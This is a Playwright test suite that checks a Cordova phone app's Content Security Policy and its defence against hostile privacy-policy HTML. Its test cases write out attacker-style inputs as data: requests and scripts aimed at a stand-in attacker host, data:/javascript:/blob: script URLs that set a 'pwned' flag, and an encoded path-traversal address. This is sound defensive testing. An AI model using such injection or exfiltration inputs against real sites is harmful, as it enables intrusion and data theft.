// The page's Content Security Policy and the hostile privacy texts, in the real engine.
// Every test here (as everywhere) also fails on any policy violation it causes, so a
// hostile text must be made harmless by the app before the policy has to refuse it.
import { createHash } from "node:crypto";
import type { Page } from "@playwright/test";
import { ATTACKER_HOST, PRIVACY_VECTORS } from "../src/testing/privacy-vectors";
import { API_URL, callsNamed, installFakeHost, routeApiScripted } from "./support/fake-host";
import { expect, test } from "./support/test";

async function policyOf(page: Page): Promise<Map<string, string>> {
  const content = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute("content");
  return new Map(
    (content ?? "")
      .split(";")
      .map((d) => d.trim().split(/\s+/))
      .map(([name = "", ...sources]) => [name, sources.join(" ")]),
  );
}

test("the page allows its own script, style and pictures and talks to the service alone", async ({
  page,
}) => {
  await page.goto("index.html");
  // One script is written into the page, the default policy's, admitted by its hash alone.
  const inline = await page.evaluate(() =>
    [...document.scripts].filter((s) => !s.src).map((s) => s.text),
  );
  expect(inline).toHaveLength(1);
  const hash = createHash("sha256")
    .update(inline[0] ?? "", "utf8")
    .digest("base64");
  expect(Object.fromEntries(await policyOf(page))).toEqual({
    "default-src": "'none'",
    "script-src": `'self' 'wasm-unsafe-eval' 'sha256-${hash}'`,
    "style-src": "'self'",
    "img-src": "'self' data: content:",
    "connect-src": API_URL,
    "object-src": "'none'",
    "base-uri": "'none'",
    "form-action": "'none'",
    "require-trusted-types-for": "'script'",
    "trusted-types": "zorvi-dialog zorvi-script zorvi-privacy default",
  });
});

// (Evaluation from the test itself is exempt from the policy, so `eval` cannot be tried
// here; the policy's text above shows it is not allowed.)
test("the policy refuses inline style, outside pictures and requests, plugins, and text for script, markup or a script's address", async ({
  page,
  policyViolations,
}) => {
  await page.goto("index.html");
  const ran = await page.evaluate(async (attacker) => {
    const refused = (write: () => void) => {
      try {
        write();
        return "taken";
      } catch {
        return "refused";
      }
    };
    const script = document.createElement("script");
    // Script text, markup and script addresses are taken only through a policy of the page.
    const sinks = [
      refused(() => {
        script.textContent = "window.__inline = 1";
      }),
      refused(() => {
        document.body.insertAdjacentHTML("beforeend", "<b id='injected'>x</b>");
      }),
      refused(() => {
        document.body.innerHTML = "<b id='injected'>x</b>";
      }),
      refused(() => {
        script.src = `https://${attacker}/script.js`;
      }),
    ];
    document.body.append(script);
    const tt = (
      window as unknown as { trustedTypes: { createPolicy(n: string, r: object): unknown } }
    ).trustedTypes;
    // Only the page's own names, each once: no other policy, and no second default one.
    const policies = [
      refused(() => tt.createPolicy("another", { createHTML: (s: string) => s })),
      refused(() => tt.createPolicy("default", { createHTML: (s: string) => s })),
    ];
    const styled = document.createElement("p");
    styled.setAttribute("style", "color: red");
    document.body.append(styled);
    const sheet = document.createElement("style");
    sheet.textContent = "p { color: red }";
    document.head.append(sheet);
    const picture = new Image();
    picture.src = `https://${attacker}/picture.png`;
    document.body.append(picture);
    // An engine may take a plugin's address as a script address, refused before the plugin
    // rule: either refusal keeps the plugin out.
    const plugin = document.createElement("object");
    refused(() => {
      plugin.data = `https://${attacker}/plugin.swf`;
    });
    document.body.append(plugin);
    const fetched = await fetch(`https://${attacker}/data`).then(
      () => "sent",
      () => "refused",
    );
    return {
      inline: (window as { __inline?: number }).__inline ?? null,
      injected: document.getElementById("injected") !== null,
      color: getComputedStyle(styled).color,
      fetched,
      sinks,
      policies,
    };
  }, ATTACKER_HOST);
  expect(ran).toEqual({
    inline: null,
    injected: false,
    color: "rgb(29, 29, 29)",
    fetched: "refused",
    sinks: ["refused", "refused", "refused", "refused"],
    policies: ["refused", "refused"],
  });
  // Reports come one by one as the engine gets to each element, and `take` hands each
  // over once: gather them across the polls until all the refusals have come.
  const seen = new Set<string>();
  const expected = [
    "connect-src",
    "img-src",
    "require-trusted-types-for",
    "style-src-attr",
    "style-src-elem",
    "trusted-types",
  ];
  await expect
    .poll(async () => {
      for (const v of await policyViolations.take()) seen.add(v.directive);
      return expected.filter((d) => seen.has(d));
    })
    .toEqual(expected);
  await expect
    .poll(async () => {
      for (const v of await policyViolations.take()) seen.add(v.directive);
      return seen.has("object-src") || seen.has("require-trusted-types-for");
    })
    .toBe(true);
});

// A host's loader (cordova.js) sets plain script addresses; the page's default policy, made
// by its first script, takes those of the bundle's folder and nothing else.
test("the page's default policy admits exactly the plain .js files of the bundle's folder", async ({
  page,
  policyViolations,
}) => {
  await page.goto("index.html");
  const own = new URL(page.url()).origin;
  const cases: [string, "taken" | "refused"][] = [
    ["cordova.js", "taken"],
    ["./cordova_plugins.js", "taken"],
    [`${own}/plugins/cordova-plugin-contacts/www/contacts.js`, "taken"],
    ["assets/sql-asm-0123456789.js", "taken"],
    [`https://${ATTACKER_HOST}/cordova.js`, "refused"],
    [`//${ATTACKER_HOST}/cordova.js`, "refused"],
    ["http://localhost/cordova.js", "refused"],
    ["data:text/javascript,window.__pwned='data'", "refused"],
    ["javascript:window.__pwned='javascript'", "refused"],
    ["blob:", "refused"],
    ["cordova.js?v=1", "refused"],
    ["cordova.js#x", "refused"],
    ["cordova.json", "refused"],
    ["plugins/%2e%2e%2fcordova.js", "refused"],
    ["", "refused"],
  ];
  const found = await page.evaluate((cases) => {
    const blob = URL.createObjectURL(
      new Blob(["window.__pwned = 'blob'"], { type: "text/javascript" }),
    );
    const scripts = document.querySelectorAll("script[src]");
    const first = scripts[0]?.getAttribute("src") ?? "";
    const outcome = cases.map(([src]) => {
      const script = document.createElement("script");
      try {
        script.src = src === "blob:" ? blob : src;
        return script.src === "" ? "refused" : "taken";
      } catch {
        return "refused";
      }
    });
    const tt = (window as unknown as { trustedTypes: { defaultPolicy: { name: string } | null } })
      .trustedTypes;
    return { first, outcome, defaultPolicy: tt.defaultPolicy?.name ?? null };
  }, cases);
  expect(found.first).toMatch(/^\.\/assets\/head-[0-9a-f]+\.js$/);
  expect(found.defaultPolicy).toBe("default");
  expect(Object.fromEntries(cases.map(([src], i) => [src, found.outcome[i]]))).toEqual(
    Object.fromEntries(cases),
  );
  // Every refusal is the engine's, reported against the page's policy.
  const refusals = cases.filter(([, o]) => o === "refused").length;
  const reported: string[] = [];
  await expect
    .poll(async () => {
      for (const v of await policyViolations.take()) reported.push(v.directive);
      return reported.length;
    })
    .toBe(refusals);
  expect(new Set(reported)).toEqual(new Set(["require-trusted-types-for"]));
});

test("the dialer's bottom row has its widths from the stylesheet before the setting is read", async ({
  page,
}) => {
  // No host: the app never starts, so the dialer is shown by hand as the stylesheet alone
  // lays it out.
  await page.goto("index.html");
  await page.evaluate(() => {
    for (const id of ["loadingModule", "applicationModule", "phonePage"]) {
      document.getElementById(id)?.toggleAttribute("hidden", id === "loadingModule");
    }
  });
  const shares = await page.evaluate(() => {
    const row = document.getElementById("dialerBottom")?.getBoundingClientRect().width ?? 0;
    return ["dialerSpacer", "dialerCall", "dialerGsm", "dialerDelete"].map((id) => {
      const w = document.getElementById(id)?.getBoundingClientRect().width ?? 0;
      return Math.round((100 * w) / row);
    });
  });
  expect(shares).toEqual([24, 26, 26, 24]);
  await expect(page.locator("#dialerBottom [style]")).toHaveCount(0);
});

/** The page as served, less its policy: what the app itself does must hold without it. */
async function withoutPolicy(page: Page): Promise<void> {
  await page.route(/\/index\.html$/, async (route) => {
    const response = await route.fetch();
    const body = (await response.text()).replace(
      /<meta http-equiv="Content-Security-Policy"[^>]*>/,
      "",
    );
    await route.fulfill({ response, body });
  });
}

// The text is parsed where nothing loads and no policy watches, so not even a refusal may
// come of it: the fixture fails the test on any.
test.describe("a hostile privacy text", () => {
  for (const [vector, policy] of PRIVACY_VECTORS.flatMap((v) => [
    [v, "with"] as const,
    [v, "without"] as const,
  ])) {
    test(`'${vector.name}' runs no script, navigates nowhere, replaces nothing, requests nothing, ${policy} the page's policy`, async ({
      page,
      policyViolations,
    }) => {
      const outside: string[] = [];
      const navigations: string[] = [];
      let loaded = false;
      const own = new URL(test.info().project.use.baseURL ?? "http://127.0.0.1/").origin;
      page.on("request", (r) => {
        if (new URL(r.url()).origin !== own && r.url() !== API_URL) outside.push(r.url());
        if (loaded && r.isNavigationRequest()) navigations.push(r.url());
      });
      await page.route(`**://${ATTACKER_HOST}/**`, (route) => route.abort());
      await installFakeHost(page);
      await routeApiScripted(page, {
        get_register_data: {
          error: 0,
          data: { config: { privacy_text: vector.html }, register: { group: "", free: false } },
        },
      });
      if (policy === "without") await withoutPolicy(page);
      await page.goto("index.html");
      loaded = true;
      await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(
        policy === "with" ? 1 : 0,
      );
      const ids = await page.evaluate(() =>
        [...document.querySelectorAll("[id]")].map((el) => el.id),
      );
      await page.getByRole("button", { name: "Polityka prywatności" }).click();
      await expect(page.locator("#privacyPage")).toBeVisible();
      await expect(page.locator("#privacyText")).not.toHaveText("Treść polityki prywatności");
      const address = page.url();

      await page.evaluate(() => {
        (window as { __sameDocument?: boolean }).__sameDocument = true;
        for (const el of document.querySelectorAll<HTMLElement>("#privacyText *")) el.click();
      });
      // A request of the bundle's own, made last: every request the text made before it has
      // been reported by the time it is.
      await Promise.all([
        page.waitForRequest(/img\/icon\.png\?after-the-text$/),
        page.evaluate(() => {
          new Image().src = "img/icon.png?after-the-text";
        }),
      ]);

      const after = await page.evaluate(
        (appIds) => ({
          pwned: (window as { __pwned?: string }).__pwned ?? null,
          sameDocument: (window as { __sameDocument?: boolean }).__sameDocument === true,
          replaced: appIds.filter((id) =>
            document.getElementById(id)?.parentElement?.closest("#privacyText"),
          ),
        }),
        ids,
      );
      expect(after).toEqual({ pwned: null, sameDocument: true, replaced: [] });
      expect(page.url()).toBe(address);
      expect({ outside, navigations }).toEqual({ outside: [], navigations: [] });
      expect(await policyViolations.take()).toEqual([]);
      await expect(page.locator("#privacyText").locator("style, base, video, track")).toHaveCount(
        0,
      );
      for (const [opened] of await callsNamed(page, "Przegladarka")) {
        expect(opened).toMatch(new RegExp(`^https://${ATTACKER_HOST}/`));
      }
    });
  }
});
